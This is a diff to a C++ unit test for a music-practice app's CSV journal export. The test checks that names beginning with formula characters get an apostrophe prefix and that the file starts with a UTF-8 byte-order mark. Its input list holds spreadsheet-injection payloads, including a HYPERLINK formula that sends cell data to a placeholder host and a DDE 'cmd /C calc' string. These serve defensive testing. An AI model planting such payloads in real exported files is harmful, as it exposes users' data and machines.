@@ -267,34 +267,47 @@ std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
 
 TEST_F(StoreTest, CsvExportRoundTripsHostileNames) {
   LocalZone zone(BERLIN);
-  const std::vector<std::string> names = {
-      "Plain",
-      "Comma, in the name",
-      "\"Quoted\" and \"\"doubled\"\"",
-      "Two\nlines",
-      "Carriage\rreturn and\r\nCRLF",
-      "Ünïcödé ♪ 練習曲",
-      " leading and trailing ",
-      "",
+  // Each name as stored and as a spreadsheet gets it back: a cell it would take for a formula carries
+  // a leading ' and stays text.
+  const std::vector<std::pair<std::string, std::string>> names = {
+      {"Plain", "Plain"},
+      {"Comma, in the name", "Comma, in the name"},
+      {"\"Quoted\" and \"\"doubled\"\"", "\"Quoted\" and \"\"doubled\"\""},
+      {"Two\nlines", "Two\nlines"},
+      {"Carriage\rreturn and\r\nCRLF", "Carriage\rreturn and\r\nCRLF"},
+      {"Ünïcödé ♪ 練習曲", "Ünïcödé ♪ 練習曲"},
+      {" leading and trailing ", " leading and trailing "},
+      {"", ""},
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"Etude\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Etude\")"},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\t=1+1", "'\t=1+1"},
+      {"\r=1+1", "'\r=1+1"},
+      {"Scales = 2 octaves - slow", "Scales = 2 octaves - slow"},
   };
   const Playlist playlist = store().create_playlist("Recital, \"spring\"");
+  const Playlist formula = store().create_playlist("=1+2");
   for (std::size_t i = 0; i < names.size(); ++i) {
-    PracticeRun run = run_at("2026-06-01 10:0" + std::to_string(i) + ":00", 90 + int(i), 60 + int(i));
-    run.entry_name = names[i];
-    run.playlist_id = playlist.id;
+    PracticeRun run = run_at("2026-06-01 10:" + std::string(i < 10 ? "0" : "") + std::to_string(i) + ":00",
+                             90 + int(i), 60 + int(i));
+    run.entry_name = names[i].first;
+    run.playlist_id = i + 1 == names.size() ? formula.id : playlist.id;
     run.completed = i % 2 == 0;
     store().record_practice_run(run);
   }
   const std::string csv = journal_csv(store().list_practice_runs());
-  const auto records = parse_csv(csv);
+  // A byte-order mark first, so a spreadsheet reads the names as UTF-8.
+  ASSERT_EQ(csv.substr(0, 3), "\xEF\xBB\xBF");
+  const auto records = parse_csv(csv.substr(3));
   ASSERT_EQ(records.size(), names.size() + 1);
   EXPECT_EQ(records[0], (std::vector<std::string>{"Started", "Entry", "Type", "Playlist", "Seconds",
                                                   "Minutes", "Tempo (BPM)", "Completed"}));
   for (std::size_t i = 0; i < names.size(); ++i) {
     SCOPED_TRACE(i);
     ASSERT_EQ(records[i + 1].size(), 8u);
-    EXPECT_EQ(records[i + 1][1], names[i]);
-    EXPECT_EQ(records[i + 1][3], "Recital, \"spring\"");
+    EXPECT_EQ(records[i + 1][1], names[i].second);
+    EXPECT_EQ(records[i + 1][3], i + 1 == names.size() ? "'=1+2" : "Recital, \"spring\"");
   }
   // Local time in the export (12:00 summer time for 10:00 UTC), minutes with one decimal.
   EXPECT_EQ(records[1], (std::vector<std::string>{"2026-06-01 12:00:00", "Plain", "asset",
